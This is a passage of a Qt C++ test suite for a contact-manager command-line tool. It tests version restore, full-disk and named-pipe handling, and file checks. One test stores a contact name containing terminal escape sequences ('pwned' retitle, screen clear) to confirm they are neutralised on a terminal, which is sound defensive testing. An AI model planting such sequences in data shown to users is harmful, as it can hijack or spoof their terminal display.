        QTest::newRow("no such name") << QStringList{"--entry", "Nobody"} << 1 << ""
                                      << "version 1 of %1 has no entry named \u201CNobody\u201D";
        QTest::newRow("no such row") << QStringList{"--entry", "#9"} << 1 << ""
                                     << "version 1 of %1 has rows 1 to 5, no row 9";
    }
    // Imports Zed so that version 1 is People and the file holds seven... six entries, then
    // restores with the row's arguments. When an entry is restored, it is appended as row 7. When
    // none is, the file keeps its bytes.
    void restoreEntryMatchesNamesAsShowDoes() {
        QFETCH(QStringList, args);
        QFETCH(int, status);
        QFETCH(QString, restored);
        QFETCH(QString, said);
        // Version 1 is People; the file holds them and Zed.
        writeBytes(m_dir->filePath("in.csv"), "Name,Cell Phone\r\nZed,555-0001\r\n");
        QCOMPARE(run({"import", "in.csv"}).status, 0);
        const QByteArray before = fileBytes(dataPath());
        const Run r = run(QStringList{"restore", "1"} + args);
        QVERIFY2(r.status == status, qPrintable(r.err));
        // The expected text is looked for in stdout and stderr together, since a listing and an
        // error go to different streams.
        QVERIFY2((r.out + r.err).contains(said.contains("%1") ? said.arg(dataPath()) : said),
                 qPrintable(r.out + r.err));
        const Result<DataTable> now = DataFile::load(dataPath());
        if (restored.isEmpty()) {
            QCOMPARE(fileBytes(dataPath()), before);
        } else {
            QCOMPARE(now->count(), qint32(People.size() + 2));
            QCOMPARE(now->entries().back().Name, restored);
        }
    }

    // A version cut short is marked, and is only restored when the user says so; one that is the file
    // already restores nothing; what is no version is named and passed over, never opened.
    void restoreIsCarefulWithOddVersions() {
        // After the import, the one version is People. A named pipe is then put in the versions
        // folder under a version-like name, and the real version loses its last 3 bytes.
        writeBytes(m_dir->filePath("in.csv"), "Name,Cell Phone\r\nZed,555-0001\r\n");
        QCOMPARE(run({"import", "in.csv"}).status, 0);
        const QString version = DataFile::versions(dataPath())->front().path;
        QVERIFY(::mkfifo(QFile::encodeName(m_dir->filePath("Vellora.dat.versions/2999-01-01T00-00-00.000Z-0001.dat"))
                             .constData(),
                         0600) == 0);
        QVERIFY(QFile::resize(version, QFileInfo(version).size() - 3));

        Run r = run({"history"});
        QCOMPARE(r.status, 0);
        // history still lists the cut version and marks where it ends. It reports the pipe on
        // stderr as skipped and names it as a named pipe.
        QVERIFY2(r.out.startsWith("  1  ") && r.out.contains("ends early at entry 5\n"), qPrintable(r.out));
        QVERIFY2(r.err.contains("skipped") && r.err.contains("named pipe"), qPrintable(r.err));

        const QByteArray before = fileBytes(dataPath());
        // Restoring a cut version needs --yes: without it the status is 1 and the file keeps its
        // bytes.
        r = run({"restore", "1"});
        QCOMPARE(r.status, 1);
        QVERIFY2(r.err.contains("ends early: entry 5 of 5") && r.err.contains("--yes"), qPrintable(r.err));
        QCOMPARE(fileBytes(dataPath()), before);
        r = run({"restore", "1", "--yes"});
        QVERIFY2(r.status == 0, qPrintable(r.err));
        QCOMPARE(DataFile::load(dataPath())->count(), 5);

        // Undone: the file is what the import wrote, and that is version 2 now.
        QCOMPARE(run({"restore", "1"}).status, 0);
        const QByteArray imported = fileBytes(dataPath());
        r = run({"restore", "2"});
        QCOMPARE(r.status, 1);
        QCOMPARE(r.out, QStringLiteral("%1 already holds what version 2 holds: nothing changed\n").arg(dataPath()));
        QCOMPARE(fileBytes(dataPath()), imported);
    }

    // What a verb prints on a full disk is incomplete: it says so, with the system's reason, and fails.
    void fullDiskIsAnError_data() {
        // One row for each verb that prints to stdout, named by its command line. The birthdays
        // row asks for 366 days so that some output is due.
        QTest::addColumn<QStringList>("args");
        for (const QStringList& args : {QStringList{"list"}, QStringList{"show", "#1"}, QStringList{"search", "a"},
                                        QStringList{"birthdays", "--days", "366"}, QStringList{"export"},
                                        QStringList{"export", "--format", "csv"}})
            QTest::newRow(qPrintable(args.join(' '))) << args;
    }
    // Stdout goes to /dev/full, where every write fails with "No space left on device". The
    // program must report that reason and exit with status 2.
    void fullDiskIsAnError() {
        QFETCH(QStringList, args);
        QProcess p;
        p.setStandardOutputFile("/dev/full");
        p.start(QStringLiteral(VELLORA_CLI), QStringList{"--file", dataPath()} + args);
        QVERIFY(p.waitForFinished(60000));
        const QString err = QString::fromUtf8(p.readAllStandardError());
        QCOMPARE(p.exitCode(), 2);
        QVERIFY2(err.contains("Cannot write standard output") && err.contains("No space left on device"),
                 qPrintable(err));
    }

    // An export into a file on a full disk says so and leaves no partial file behind.
    void exportToAFullDisk() {
        // A small private tmpfs is mounted over a folder inside the temporary folder. 300 copies
        // of one entry give an export larger than its 8k.
        const QString full = m_dir->filePath("full");
        QVERIFY(QDir().mkpath(full));
        if (!mountPrivateTmpfs(full, "8k"))
            QSKIP("needs a mount namespace of its own (root, or unprivileged user namespaces)");
        // The mount is detached when the test function returns, on every path after this line,
        // before cleanup() removes the folder.
        const auto unmount = qScopeGuard([&full] { ::umount2(QFile::encodeName(full).constData(), MNT_DETACH); });
        std::vector<Entry> many(300, People.front());
        QVERIFY(DataFile::save(dataPath(), DataTable(many)));
        const Run r = run({"export", "-o", full + "/out.vcf"});
        QCOMPARE(r.status, 2);
        // Stderr must be exactly one line: the write error with the system's reason.
        QCOMPARE(r.err, QStringLiteral("vellora-cli: Cannot write %1/out.vcf: No space left on device\n").arg(full));
        // The mount must be left empty, with neither the output file nor any partial file in it.
        QCOMPARE(QDir(full).entryList(QDir::NoDotAndDotDot | QDir::AllEntries), QStringList());
    }

    // A pipe (or a device such as /dev/null) given to -o is written into: putting a regular file in
    // its place would take it from every other program that uses it.
    void exportIntoAPipeKeepsThePipe() {
        const QByteArray fifo = QFile::encodeName(m_dir->filePath("pipe"));
        QCOMPARE(::mkfifo(fifo.constData(), 0600), 0);
        // Held open for reading and writing, the pipe never blocks the export's open, and a file put in
        // its place leaves it empty instead of hanging the test. The export is far below a pipe's buffer.
        const int fd = ::open(fifo.constData(), O_RDWR | O_NONBLOCK);
        QVERIFY(fd >= 0);
        const auto closeFd = qScopeGuard([fd] { ::close(fd); });
        const Run r = run({"export", "-o", QFile::decodeName(fifo)});
        QCOMPARE(r.status, 0);
        QByteArray received(1 << 16, '\0');
        // A non-blocking read returns -1 when the pipe is empty, which the max turns into an empty
        // buffer, and the check that follows then fails.
        received.resize(std::max<qsizetype>(0, ::read(fd, received.data(), received.size())));
        QVERIFY(received.startsWith("BEGIN:VCARD\r\n"));
        struct stat st;
        // lstat, not stat, so a link or a regular file left in the pipe's place is seen as such.
        QCOMPARE(::lstat(fifo.constData(), &st), 0);
        QVERIFY(S_ISFIFO(st.st_mode));
    }

    // Control characters in a name would work on a terminal as commands (retitle it, clear it): there
    // they are shown in caret notation; into a pipe the bytes go as they are.
    void controlCharactersAreShownOnATerminal() {
        // script(1) gives the program a terminal as its stdout. Without it the test is skipped.
        const QString script = QStandardPaths::findExecutable("script");
        if (script.isEmpty())
            QSKIP("needs script(1) to give the program a terminal");
        QVERIFY(DataFile::save(dataPath(),
                               DataTable(std::vector<Entry>{{QString("\x1B]0;pwned\x07\x1B[2JAnn\u009D"), "x"}})));
        QProcess p;
        // -q keeps script quiet, -e passes on the command's exit status and -c gives the command
        // line. The typescript goes to /dev/null, so the terminal output is read from script's
        // stdout.
        p.start(script, {"-qec", QStringLiteral("%1 --file %2 list").arg(VELLORA_CLI, dataPath()), "/dev/null"});
        QVERIFY(p.waitForFinished(60000));
        const QByteArray shown = p.readAllStandardOutput();
        // ESC is shown as ^[, BEL as ^G and U+009D as M-^], so no raw ESC byte reaches the
        // terminal.
        QVERIFY2(shown.contains("^[]0;pwned^G^[[2JAnnM-^]") && !shown.contains('\x1B'), shown.constData());
        // Through run()'s pipe the name comes out byte for byte.
        QCOMPARE(run({"list"}).out, QString("\x1B]0;pwned\x07\x1B[2JAnn\u009D\n"));
    }

    void checkReportsASoundFile_data() {
        // Rows for checkReportsASoundFile(). Empty records keep the file init() saved, and %1 in
        // the report is filled with the file's size in bytes.
        QTest::addColumn<QByteArray>("records"); // after the stamp
        QTest::addColumn<QString>("report");     // after the file's name
        QTest::newRow("plain") << QByteArray() << ": 5 entries, %1 bytes, sound\n";
        // An escaped "&" is no character written as a code.
        QTest::newRow("some characters as codes")
            << QByteArray::fromHex("02000200") + QByteArray::fromHex("0200") + "Al" + QByteArray::fromHex("0C00") +
                   "&#x26;#x141;" + QByteArray::fromHex("0C00") + "&#x141;ukasz" + QByteArray::fromHex("0000") +
                   QByteArray::fromHex("0200") + "Bo" + QByteArray::fromHex("0900") + "&#x1F600;"
            << ": 3 entries, %1 bytes, sound\n  2 entries hold characters stored as codes (such as \u201C&#x141;\u201D "
               "for \u201C\u0141\u201D), which programs other than My Vellora show as those codes\n";
    }
    // Writes the stamp and the records when a row has some, then runs check. It must report the
    // file as sound with status 0, and stdout must be the path followed by the report.
    void checkReportsASoundFile() {
        QFETCH(QByteArray, records);
        QFETCH(QString, report);
        if (!records.isEmpty())
            writeBytes(dataPath(), "-09/22/00-" + records);
        const Run r = run({"check"});
        QCOMPARE(r.status, 0);
        QCOMPARE(r.out, dataPath() + report.arg(QFileInfo(dataPath()).size()));
    }
};

// Builds main() with a QCoreApplication and no GUI. The moc include below is needed because the
// Q_OBJECT class is declared in this file.
QTEST_GUILESS_MAIN(TestCli)
#include "tst_cli.moc"
